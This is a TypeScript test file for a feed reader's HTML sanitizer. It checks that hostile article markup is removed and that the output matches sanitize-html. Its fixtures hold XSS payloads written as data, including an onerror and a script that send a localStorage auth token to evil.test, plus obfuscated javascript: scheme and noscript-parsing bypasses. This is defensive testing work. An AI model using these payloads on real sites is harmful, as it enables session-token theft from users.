import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';

import sanitizeHtml from 'sanitize-html';

import { type FeedEntry, parseFeed, readFeedBytes } from './feed';
import { MAX_HTML_DEPTH } from './feedLimits';
import { OverCaps } from './htmlWalk';
import { isTinyPicture } from './pictures';
import { sanitizeArticle } from './sanitizeArticle';

const HOSTILE = `
<p>Un articolo innocuo.</p>
<img src="x" onerror="fetch('https://evil.test/img?t=' + localStorage.getItem('auth'))">
<script>new Image().src = 'https://evil.test/script?t=' + localStorage.getItem('auth');</script>
<svg onload="steal()"></svg>
<a href="javascript:top.location = 'https://evil.test/link'">Leggi tutto</a>
<iframe src="https://evil.test/frame"><p>fallback</p></iframe>
<form action="https://evil.test/form" method="post"><input name="q" value="x"><button>Invia</button></form>
<p>Fine.</p>`;

// What a hostile or careless feed sends, and what must be left of it.
test.each([
  ['an image whose error handler runs', '<img src="x" onerror="alert(1)">', '<img src="x" />'],
  ['a handler on any element', '<p onclick="steal()" onmouseover="steal()">t</p>', '<p>t</p>'],
  ['a script, with its text', '<p>a</p><script>steal()</script><p>b</p>', '<p>a</p><p>b</p>'],
  ['a script hidden in SVG', '<svg><script>steal()</script></svg>ok', 'ok'],
  ['a split script tag', '<scr<script>ipt>steal()</script>', 'ipt&gt;steal()'],
  ['a javascript: link', '<a href="javascript:steal()">x</a>', '<a>x</a>'],
  ['a javascript: link with an entity', '<a href="java&#x09;script:steal()">x</a>', '<a>x</a>'],
  ['a javascript: link in capitals', '<a href=" JAVASCRIPT:steal()">x</a>', '<a>x</a>'],
  ['a data: page as a link', '<a href="data:text/html,<script>x</script>">x</a>', '<a>x</a>'],
  ['a javascript: image', '<img src="javascript:steal()">', '<img />'],
  ['a frame', '<iframe src="https://evil.test/"></iframe>after', 'after'],
  [
    'a form with its fields',
    '<form action="https://evil.test/"><input name="p"><button>Invia</button></form>after',
    'after',
  ],
  ['objects and embeds', '<object data="x.swf"></object><embed src="x.swf">after', 'after'],
  [
    'a base address for every link',
    '<base href="https://evil.test/"><a href="/x">x</a>',
    '<a href="/x">x</a>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">t', 't'],
  [
    'style sheets and style attributes',
    '<style>a{}</style><p style="position:fixed">t</p>',
    '<p>t</p>',
  ],
  [
    'ids that would shadow the page container',
    '<div id="container" class="x">t</div>',
    '<div>t</div>',
  ],
  ['a tracking pixel', '<p>t<img src="https://s.test/p.gif" width="1" height="1"></p>', '<p>t</p>'],
  ['a pixel by its style', '<img src="https://s.test/p.gif" style="width:1px;height:1px">', ''],
  [
    'a link that opens a window',
    '<a href="https://e.test/" target="_blank">x</a>',
    '<a href="https://e.test/">x</a>',
  ],
])('%s is removed', (_case, input, expected) => {
  expect(sanitizeArticle(input)).toBe(expected);
});

test('formatting, pictures and links are kept', () => {
  const article =
    '<h2>Titolo</h2><p>Testo <b>forte</b>, <em>enfasi</em> e <a href="https://salone.test/prenota" title="Prenota">un link</a>.</p>' +
    '<ul><li>uno</li></ul><blockquote>citazione</blockquote>' +
    '<img src="https://salone.test/1.png" alt="Taglio" width="300" height="200" />' +
    '<img src="data:image/png;base64,iVBORw0KGgo=" alt="" />' +
    '<p>Scrivici a <a href="mailto:info@salone.test">info</a>, <a href="/rel">qui</a> &amp; ora</p>';
  expect(sanitizeArticle(article)).toBe(article);
});

test('a picture of a few pixels or more stays', () => {
  const picture = '<img src="https://salone.test/riga.png" width="600" height="4" />';
  expect(sanitizeArticle(picture)).toBe(picture);
});

test.each([
  ['nested past the cap', '<div>'.repeat(MAX_HTML_DEPTH + 1)],
  ['300 000 divisions deep', '<div>'.repeat(300_000) + 'x' + '</div>'.repeat(300_000)],
])('an article %s is refused, not walked', (_name, html) => {
  expect(() => sanitizeArticle(html)).toThrow(OverCaps);
});

// The sanitizer the app used before, with the same allow-list: on feeds as they come and on what a
// hostile feed tries, what is left must be the same to the character.
describe('as sanitize-html left it with the same allow-list', () => {
  const tiny = new WeakSet<object>();
  const before: sanitizeHtml.IOptions = {
    allowedTags: [
      ...['p', 'br', 'hr', 'div', 'span', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6'],
      ...['b', 'strong', 'i', 'em', 'u', 's', 'strike', 'del', 'ins', 'small', 'sub', 'sup'],
      ...['mark', 'blockquote', 'q', 'cite', 'code', 'pre', 'abbr', 'figure', 'figcaption'],
      ...['ul', 'ol', 'li', 'dl', 'dt', 'dd'],
      ...['table', 'caption', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'colgroup', 'col'],
      ...['a', 'img'],
    ],
    allowedAttributes: {
      a: ['href', 'title'],
      img: ['src', 'alt', 'title', 'width', 'height'],
      td: ['colspan', 'rowspan'],
      th: ['colspan', 'rowspan'],
      ol: ['start'],
      abbr: ['title'],
    },
    allowedSchemes: ['http', 'https', 'mailto', 'tel'],
    allowedSchemesByTag: { img: ['http', 'https', 'data'] },
    allowedSchemesAppliedToAttributes: ['href', 'src'],
    allowProtocolRelative: true,
    disallowedTagsMode: 'discard',
    nonTextTags: [
      ...['script', 'style', 'noscript', 'textarea', 'option', 'select', 'button', 'template'],
      ...['iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'svg', 'math', 'title'],
      'head',
    ],
    parseStyleAttributes: false,
    // Trackers and spacers are left out, as the app does, by the attributes as written (the
    // filter sees them after the allow-list, in the same object).
    transformTags: {
      img: (tagName, attribs) => {
        const kept = { ...attribs };
        if (isTinyPicture(attribs)) tiny.add(kept);
        return { tagName, attribs: kept };
      },
    },
    exclusiveFilter: (frame) => tiny.has(frame.attribs),
  };

  test.each(readdirSync(join(__dirname, 'fixtures')))('the articles of %s', (name) => {
    const bytes = new Uint8Array(readFileSync(join(__dirname, 'fixtures', name)));
    let entries: FeedEntry[];
    try {
      entries = parseFeed(readFeedBytes(bytes));
    } catch {
      return; // a feed cut short has no articles to show
    }
    for (const { content = '' } of entries) {
      expect(sanitizeArticle(content)).toBe(sanitizeHtml(content, before));
    }
  });

  test.each([
    ['the text a script would write', '<p>a &lt;b&gt; &amp; &quot;c&quot; &egrave; &#x1F600;</p>'],
    ['tags in capitals', '<P CLASS="x">T<BR>u<IMG SRC="https://e.test/a.png" ALT=""></P>'],
    ['unclosed and stray tags', '<div><p>a<p>b</div></span><li>c<li>d</ul>'],
    ['misnested formatting', '<b><i>x</b>y</i>z'],
    ['empty and bare attributes', '<img src="" alt title="" width><a href>x</a><ol start="">'],
    ['attributes with quotes and brackets', '<a href="/x?a=1&b=2" title=\'"><script>\'>x</a>'],
    ['a name that would end the tag', '<img src="a.png" a"b="c" /x="y">'],
    ['the same attribute twice', '<a href="javascript:x()" href="/y">x</a>'],
    ['schemes hidden by spaces and comments', '<a href=" j a v a script:x()">a</a>'],
    ['a comment inside a scheme', '<a href="java<!-- -->script:x()">a</a><a href="<!--">b</a>'],
    ['protocol-relative and odd addresses', '<a href="//e.test/">a</a><a href="\\\\e.test">b</a>'],
    ['schemes by tag', '<img src="data:image/png;base64,AA"><a href="data:text/plain,x">a</a>'],
    ['a picture from ftp', '<img src="ftp://e.test/a.png"><a href="tel:+39061234">t</a>'],
    [
      'scripts in text kinds',
      '<textarea><script>x()</script></textarea><option>&lt;b&gt;</option>',
    ],
    ['nested dropped elements', '<svg><svg></svg><p>in</p></svg>out<math><mi>x</mi></math>!'],
    ['void tags inside dropped ones', '<object><img src="x.png"><param name="a"></object>after'],
    ['noscript closed early by its parent', '<div><noscript></div><img src=x onerror=y()>'],
    ['noscript in text to its end tag', '<noscript><p title="</noscript><img src=x>">t</p>z'],
    ['noscript never closed', '<p>a<noscript><b>b</b>'],
    ['CDATA hiding a noscript', '<![CDATA[<noscript>]]><img src=x onerror=y()></noscript>'],
    ['comments and declarations', '<!DOCTYPE html><!-- <script>x()</script> --><?php x ?>t'],
    ['a head and a title', '<html><head><title>T</title></head><body><p>b</p></body></html>'],
    ['a table', '<table><tr><th colspan="2" scope="x">h</th></tr><tr><td rowspan=3>d</td></table>'],
    ['a hostile article', HOSTILE],
  ])('%s', (_case, html) => {
    expect(sanitizeArticle(html)).toBe(sanitizeHtml(html, before));
  });
});
